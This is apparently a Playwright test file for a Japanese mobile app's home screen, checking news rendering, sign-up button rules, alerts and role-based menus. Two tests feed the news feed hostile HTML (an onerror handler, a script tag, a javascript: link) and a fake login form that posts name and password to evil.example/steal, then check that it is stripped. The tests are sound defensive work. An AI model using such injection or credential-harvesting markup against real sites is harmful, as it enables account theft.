import { expect, openHome, plainAlerts, signInHome, test } from "./fixtures";

const NEWS = "/corvane/node/1765.json";

test.describe("home screen, signed out", () => {
  test("shows the news item's filtered body, where no script of it runs", async ({ page, site }) => {
    const body = {
      nid: "1765",
      type: "page",
      title: "お知らせ",
      body: {
        und: [
          {
            value: "",
            safe_value:
              '<p>メンテナンスのお知らせ</p><img src="x" onerror="window.__ran = 1"><script>window.__ran = 2</script><a href="javascript:window.__ran=3">link</a>',
          },
        ],
      },
    };
    await site.call("faults", { match: NEWS, status: 200, body: JSON.stringify(body) });
    await openHome(page, site);
    await expect(page.locator("#recentnews_content p")).toHaveText("メンテナンスのお知らせ");
    await page.locator("#recentnews_content a").click();
    expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
    expect(await page.locator("#recentnews_content script, #recentnews_content [onerror]").count()).toBe(0);
  });

  test("leaves no form of the news in the app, and opens its links to other sites in the browser", async ({
    page,
    site,
  }) => {
    const safe_value =
      '<p>ログインしてください</p><form action="https://evil.example/steal" method="post">' +
      '<input name="name"><input type="password" name="pass"><button>送信</button></form>' +
      '<iframe src="https://evil.example/"></iframe><a id="out" href="https://www.example.jp/info">詳しく</a>';
    const body = { nid: "1765", type: "page", title: "お知らせ", body: { und: [{ value: "", safe_value }] } };
    await site.call("faults", { match: NEWS, status: 200, body: JSON.stringify(body) });
    await page.context().route("https://www.example.jp/**", (route) => route.fulfill({ body: "info" }));
    await openHome(page, site);
    const news = page.locator("#recentnews_content");
    await expect(news.locator("p")).toHaveText("ログインしてください");
    expect(await news.locator("form, input, button, iframe").count()).toBe(0);
    const popup = page.waitForEvent("popup");
    await news.locator("a").click();
    const opened = await popup;
    await opened.waitForLoadState();
    expect(opened.url()).toBe("https://www.example.jp/info");
    expect(new URL(page.url()).origin).toBe(new URL(site.url).origin);
  });

  test("asks the site for the news at every showing, never the stored copy", async ({ page, site }) => {
    await openHome(page, site);
    await expect(page.locator("#recentnews_content p").first()).toBeVisible();
    await page.locator("#user_register").click();
    await expect(page.locator("#corvane_page_user_register")).toBeVisible();
    await page.goBack();
    await expect(page.locator("#corvane_page_dashboard")).toBeVisible();
    await expect.poll(async () => (await site.requests()).filter((r) => r.path === NEWS).length).toBe(2);
  });

  test("reports news that cannot be had with the resource's alert and then its own two", async ({
    page,
    site,
  }) => {
    const alerts = plainAlerts(page);
    await site.call("faults", { match: NEWS, status: 500, reason: "Internal Server Error: broken" });
    await openHome(page, site);
    await expect
      .poll(() => alerts)
      .toEqual([
        "Internal Server Error: broken",
        "Internal Server Error: broken",
        "corvane_page_node - failed to load node (1765)",
      ]);
    await expect(page.locator("#corvane_button_user_login")).toBeVisible();
  });

  const rules: Array<[label: string, rule: number | string, signedInBefore: boolean, shown: boolean]> = [
    ["a phone new to the site, visitors may register", 1, false, true],
    ["a phone new to the site, registration with approval", "2", false, true],
    ["a phone new to the site, administrators only", "0", false, false],
    ["a phone that has signed in before", 1, true, false],
  ];
  for (const [label, rule, signedInBefore, shown] of rules) {
    test(`the sign-up button on ${label}`, async ({ page, site }) => {
      await site.call("variables", { user_register: rule });
      if (signedInBefore)
        await page.addInitScript(() => localStorage.setItem("orvilojpusername", "demo-std"));
      await openHome(page, site);
      // The area stays (empty when its button is hidden).
      await expect(page.locator("#corvane_page_dashboard_register")).not.toHaveClass(/ion-hide/);
      await expect(page.locator("#recentnews")).toBeVisible();
      if (shown) await expect(page.locator("#user_register")).toBeVisible();
      else await expect(page.locator("#user_register")).toBeHidden();
    });
  }

  test("the header button opens the service web site in a new window", async ({ page, site }) => {
    await openHome(page, site);
    const popup = page.waitForEvent("popup");
    await page.locator("#zedazeduriv").click();
    expect((await popup).url()).toBe(`${site.url}/`);
  });
});

test.describe("home screen, signed in", () => {
  const cases: Array<[label: string, roles: Record<string, string>, menu: boolean]> = [
    ["only the authenticated role", { "2": "authenticated user" }, true],
    ["role 4 under another name", { "2": "authenticated user", "4": "premium" }, true],
    [
      "both the standard plan and awaiting confirmation",
      { "2": "authenticated user", "4": "std", "7": "pre-authorized" },
      false,
    ],
  ];
  for (const [label, roles, menu] of cases) {
    test(`with ${label}`, async ({ page, site }) => {
      await site.call("users", { name: "hanako", pass: "pw123456", roles });
      await signInHome(page, site, "hanako", "pw123456");
      if (menu) {
        await expect(page.locator("#corvane_page_dashboard_faxmenu")).toBeVisible();
        await expect(page.locator("#corvane_page_dashboard_preauth")).toBeHidden();
      } else {
        await expect(page.locator("#corvane_page_dashboard_preauth")).toBeVisible();
        await expect(page.locator("#corvane_page_dashboard_faxmenu")).toBeHidden();
      }
    });
  }
});
